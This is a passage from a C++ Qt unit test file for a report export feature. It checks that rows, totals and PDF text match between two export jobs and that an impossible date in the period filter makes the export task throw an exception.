            QCOMPARE(ReportExport::cellRows(viewJob), ReportExport::cellRows(copyJob));
            QCOMPARE(ReportExport::totalRow(viewJob), ReportExport::totalRow(copyJob));
            // Cuts from "Generated" to the end of its line, as the two PDFs may be made in
            // different minutes.
            static const QRegularExpression made(QStringLiteral("Generated [^\\n]*"));
            QCOMPARE(testsupport::pdfText(ReportExport::pdfBytes(viewJob)).remove(made),
                testsupport::pdfText(ReportExport::pdfBytes(copyJob)).remove(made));
            break;
        }
        }
        // The rows shown, in their order, and their own total.
        const QList<QStringList> written = ReportExport::cellRows(viewJob);
        QCOMPARE(written.size(), searched ? 3 : 5);
        // By group, apple comes before bread and Bread, whatever the case. By falling net, the two
        // 300s tie and "bread", earlier in the source, leads. In the searched view, Coffee with 80
        // leads: apple has no net and is not treated as the smallest.
        const char* first = searched ? (ascending ? "Coffee" : "Tea") : (ascending ? "apple" : "bread");
        QCOMPARE(written.front().front(), QString::fromLatin1(first));
        // The searched rows add up to 120.5 + 80 = 200.5, as apple brings no net.
        QCOMPARE(ReportExport::totalRow(viewJob)->value(1),
            app::formatCell(searched ? 200.5 : 800.5, ColType::money));
    }

    void runPropagatesABadPeriod()
    {
        ReportExportJob job = salesJob();
        job.kind = ExportKind::pdf;
        // Month 13 and day 45 exist in no calendar. The rest of the job is the working sample, so
        // the period is the one thing that can make the run fail.
        job.filters.from = QStringLiteral("2024-13-45");
        bool failed = false;
        try {
            // There is no host to show a message on, so the failure has to come out of the awaited
            // task as an exception. Only types derived from std::exception count.
            testsupport::waitTask(ReportExport::run(nullptr, job));
        } catch (const std::exception&) {
            failed = true;
        }
        QVERIFY(failed);
    }
};

QUILLORA_TEST(TestReportExport)
#include "test_report_export.moc"
